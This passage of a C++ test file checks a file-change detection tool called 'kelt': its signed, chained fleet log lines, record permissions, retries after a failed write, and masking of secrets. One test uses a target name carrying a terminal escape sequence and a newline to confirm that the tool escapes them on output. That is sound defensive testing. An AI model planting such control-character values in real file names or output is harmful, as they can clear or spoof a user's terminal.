  EXPECT_FALSE(fs::exists(work("locked/.kelt")));
  r = run({"locked/proj"});
  EXPECT_EQ(r.code, 0) << r.out;
  // Once the parent can be written, the record kept at home is still the
  // record: it is not taken for gone.
  fs::permissions(work("locked"), fs::perms(0755));
  r = run({"locked/proj"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_NE(r.out.find("OK  Byte for byte the same as last time."), std::string::npos) << r.out;
  EXPECT_FALSE(fs::exists(work("locked/.kelt")));
}

TEST_F(PlainRun, RecordThisAccountCannotWriteStillAnswers) {
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/install.sh", kShellPipe);
  handOver();
  fs::permissions(record() + "/history.json", fs::perms(0444));
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("NEW FILE   install.sh\n"), std::string::npos) << r.out;
  // The record lies beside the target, not in the machine's folder: the
  // run says what stops it.
  EXPECT_NE(r.out.find("  nothing recorded. This account cannot write the record in\n  " + record() + "\n"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(r.out.find("KELT-SEAL"), std::string::npos);
  EXPECT_FALSE(fs::exists(record() + "/run-0002.json"));
}

// A target named with control characters never reaches the screen raw:
// not in the seal line a user keeps, not in a command it suggests.
TEST_F(PlainRun, ControlCharactersInTheTargetNameAreEscapedEverywhere) {
  const std::string name = "tg\x1b[2Jx\nline";
  write(name + "/f", "1\n");
  const std::string shown = "tg\\x1b[2Jx\\x0aline";
  Ran r = run({name});
  EXPECT_EQ(r.code, 3) << r.err;
  EXPECT_NE(r.out.find("    kelt diff --old <the old copy> --new " + shown + "\n"), std::string::npos) << r.out;
  EXPECT_NE(r.out.find("  KELT-SEAL release=" + shown + " height=1 id="), std::string::npos) << r.out;
  fs::remove_all(work(".kelt"));
  r = run({name});
  EXPECT_EQ(r.code, 1);
  EXPECT_NE(r.out.find("      kelt accept " + shown + "\n"), std::string::npos) << r.out;
  for (const Ran& each : {r, run({"witness", name}), run({"./" + name + "-gone"})}) {
    EXPECT_EQ(each.out.find('\x1b'), std::string::npos) << each.out;
    EXPECT_EQ(each.err.find('\x1b'), std::string::npos) << each.err;
  }
}

TEST_F(PlainRun, FileTargetIsNamedByItsOwnName) {
  write("tool.sh", kShellPipe);
  const Ran r = run({"tool.sh", "other-name"});
  EXPECT_EQ(r.code, 3) << r.out << r.err;
  EXPECT_TRUE(r.out.starts_with("\nkelt tool.sh\n")) << r.out;
  EXPECT_NE(r.out.find("release=tool.sh height=1"), std::string::npos);
}

// A fleet line as the program wrote it, with the signature taken out and
// the line with "sig" emptied: the bytes it signed.
std::pair<std::string, std::string> signedParts(const std::string& line) {
  static const std::regex sig(R"re("sig":"([A-Za-z0-9+/=]*)")re");
  std::smatch m;
  if (!std::regex_search(line, m, sig)) return {};
  return {*platform::Base64Decode(m[1].str(), platform::kStdBase64), std::regex_replace(line, sig, R"("sig":"")")};
}

TEST_F(PlainRun, EnrolledMachineSendsOneSignedLineForEveryAnsweredRun) {
  const std::string lines_file = enrol();
  ASSERT_EQ(run({"proj"}).code, 3);
  ASSERT_EQ(run({"proj"}).code, 0);
  write("proj/install.sh", kShellPipe);
  ASSERT_EQ(run({"proj"}).code, 1);

  const auto lines = fleettest::linesOf(lines_file);
  ASSERT_EQ(lines.size(), 4u);
  const auto enrol_line = nlohmann::json::parse(lines[0]);
  const std::string key = *platform::Base64Decode(enrol_line["key"].get<std::string>(), platform::kStdBase64);
  const char* verdicts[] = {"first look", "quiet", "gained"};
  std::string prev = enrol_line["sig"];
  for (size_t i = 1; i < lines.size(); ++i) {
    const auto l = nlohmann::json::parse(lines[i]);
    EXPECT_EQ(l["kind"], "run");
    EXPECT_EQ(l["seq"], i + 1);
    EXPECT_EQ(l["prev"], prev);
    EXPECT_EQ(l["run"]["watched"], work("proj"));
    EXPECT_EQ(l["run"]["verdict"], verdicts[i - 1]);
    EXPECT_EQ(l["run"]["tool"].get<std::string>().size(), 16u);
    prev = l["sig"];
    auto [sig, signed_bytes] = signedParts(lines[i]);
    if (fleettest::haveOpenssl()) {
      EXPECT_TRUE(fleettest::opensslVerifies(root_, key, signed_bytes, sig)) << lines[i];
    }
  }
  const auto gained = nlohmann::json::parse(lines[3])["run"];
  EXPECT_EQ(gained["exit"], 1);
  EXPECT_EQ(gained["files"], 1);
  ASSERT_EQ(gained["gained"].size(), 1u);
  EXPECT_EQ(gained["gained"][0]["path"], "install.sh");

  const std::string machine_file = root_ + "/home/.kelt/endpoint.json";
  struct stat st;
  ASSERT_EQ(stat(machine_file.c_str(), &st), 0);
  EXPECT_EQ(st.st_mode & 07777, 0600u);
  const auto ep = nlohmann::json::parse(readFile(machine_file));
  EXPECT_EQ(ep["seq"], 4);
  EXPECT_EQ(ep["prev"], prev);
}

// A fleet folder that cannot be written (read-only, or a share that is
// offline) no longer loses the finding in silence: the run says so, and the
// next run that reaches the folder sends the missed line before its own.
TEST_F(PlainRun, FleetFolderThatCannotBeWrittenSaysSoAndSendsTheRunLater) {
  const std::string lines_file = enrol();
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/install.sh", kShellPipe);
  handOver();
  fs::permissions(lines_file, fs::perms(0444));
  Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("  the fleet folder could not be written\n  " + root_ + "/share\n"
                       "  this run's line waits on this machine and goes out with the next one\n"),
            std::string::npos)
      << r.out;
  EXPECT_EQ(fleettest::linesOf(lines_file).size(), 2u);

  fs::permissions(lines_file, fs::perms(0644));
  r = run({"proj"});
  EXPECT_EQ(r.code, 0) << r.out << r.err;
  EXPECT_EQ(r.out.find("fleet folder"), std::string::npos) << r.out;
  const auto lines = fleettest::linesOf(lines_file);
  ASSERT_EQ(lines.size(), 4u);
  const auto missed = nlohmann::json::parse(lines[2]);
  EXPECT_EQ(missed["seq"], 3);
  EXPECT_EQ(missed["run"]["verdict"], "gained");
  EXPECT_EQ(missed["run"]["gained"][0]["path"], "install.sh");
  EXPECT_EQ(nlohmann::json::parse(lines[3])["run"]["verdict"], "quiet");
  EXPECT_EQ(nlohmann::json::parse(lines[3])["prev"], missed["sig"]);
}

TEST_F(PlainRun, FourTargetsCheckedAtOnceChainFourLines) {
  const std::string lines_file = enrol();
  for (int i = 1; i <= 4; ++i) write("t" + std::to_string(i) + "/a.txt", "text " + std::to_string(i) + "\n");
  handOver();
  std::vector<Started> started;
  for (int i = 1; i <= 4; ++i) started.push_back(start({"t" + std::to_string(i)}));
  for (const auto& s : started) EXPECT_EQ(finish(s).code, 3);

  const auto lines = fleettest::linesOf(lines_file);
  ASSERT_EQ(lines.size(), 5u);
  std::set<std::string> watched;
  for (size_t i = 1; i < lines.size(); ++i) {
    const auto l = nlohmann::json::parse(lines[i]);
    EXPECT_EQ(l["seq"], i + 1);
    EXPECT_EQ(l["prev"], nlohmann::json::parse(lines[i - 1])["sig"]);
    watched.insert(l["run"]["watched"].get<std::string>());
  }
  EXPECT_EQ(watched.size(), 4u);
}

TEST_F(PlainRun, MachineThatIsNotEnrolledWritesNoFleetFile) {
  std::error_code ec;
  ASSERT_EQ(run({"proj"}).code, 3);
  write("proj/install.sh", kShellPipe);
  ASSERT_EQ(run({"proj"}).code, 1);
  for (const char* f : {"endpoint.json", "endpoint.lock"}) {
    EXPECT_FALSE(fs::exists(root_ + "/home/.kelt/" + std::string(f))) << f;
  }
  for (const auto& e : fs::recursive_directory_iterator(root_, ec)) {
    EXPECT_NE(e.path().extension(), ".jsonl") << e.path();
  }
}

TEST(EvidenceCommands, WitnessAndStatusWithoutALogOrASchedule) {
  if (!logCanBeHidden()) GTEST_SKIP() << "the machine's log cannot be kept out of reach here";
  // These two never write, so they run in a throwaway home of their own.
  std::string t = (fs::temp_directory_path() / "kelt-evidence-XXXXXX").string();
  const std::string home = mkdtemp(t.data());
  chmod(home.c_str(), 0777);
  struct Case {
    std::vector<std::string> words;
    int code;
    std::string out, err;
  } cases[] = {
      {{"witness", "x"}, 0,
       "\n  this machine has no log kelt can read back\n  so the only record is the folder itself, which anybody here "
       "can delete\n\n",
       ""},
      {{"witness"}, 2, "", "kelt: witness takes one folder: kelt witness <path>\n"},
      {{"status"}, 0,
       "\nKeltwatch is installed. No check is scheduled.\nrun 'kelt setup' to start one\n\n",
       ""},
      {{"status", "x"}, 2, "",
       "kelt: status takes no arguments, and it was given \"x\".\nFor a machine-readable answer per folder, use: kelt "
       "setup --status\n"},
  };
  for (const auto& c : cases) {
    int out[2], err[2];
    ASSERT_EQ(pipe(out), 0);
    ASSERT_EQ(pipe(err), 0);
    const pid_t pid = fork();
    if (pid == 0) {
      if (geteuid() == 0) {
        if (logReachable() && unshare(CLONE_NEWNS) == 0) hideTheLog();
        if (!testsupport::dropRights()) _exit(122);
      }
      if (logReachable()) _exit(121);
      dup2(out[1], 1);
      dup2(err[1], 2);
      close(out[0]);
      close(err[0]);
      testsupport::execWith(testsupport::KeltArgv(c.words), {"HOME=" + home, "PATH=/usr/bin:/bin", "NO_COLOR=1"});
    }
    close(out[1]);
    close(err[1]);
    const Ran r = testsupport::collect(pid, out[0], err[0]);
    EXPECT_EQ(r.code, c.code) << c.words[0];
    EXPECT_EQ(r.out, c.out) << c.words[0];
    EXPECT_EQ(r.err, c.err) << c.words[0];
  }
  std::error_code ec;
  fs::remove_all(home, ec);
}

}  // namespace

TEST_F(PlainRun, ImageWhoseEntryPointChangedSaysSo) {
  const std::string maker = std::string("python3 ") + KELT_TEST_DATA + "/images/make_images.py ";
  auto save = [&](const std::string& entry) {
    ASSERT_EQ(std::system((maker + "--one '" + work("proj/app.tar") + "' " + entry).c_str()), 0);
  };
  save("/bin/sh");
  ASSERT_EQ(run({"proj"}).code, 3);
  save("/bin/bash");
  const Ran r = run({"proj"});
  EXPECT_EQ(r.code, 1) << r.out << r.err;
  EXPECT_NE(r.out.find("What it runs on start-up changed from /bin/sh to /bin/bash."), std::string::npos) << r.out;
  // The environment's secret is in neither the output nor the record.
  EXPECT_EQ((r.out + r.err).find("hunter2"), std::string::npos);
  for (const auto& e : fs::recursive_directory_iterator(record())) {
    if (e.is_regular_file()) EXPECT_EQ(readFile(e.path().string()).find("hunter2"), std::string::npos) << e.path();
  }
  // Its mask is keyed with the account's own secret, kept owner-only.
  const fs::path key = root_ + "/home/.kelt/environment.key";
  ASSERT_TRUE(fs::is_regular_file(fs::symlink_status(key)));
  EXPECT_EQ(fs::status(key).permissions() & fs::perms::all, fs::perms::owner_read | fs::perms::owner_write);
  EXPECT_NE(readFile(record() + "/run-0002.json").find("[hidden keyed "), std::string::npos);
}
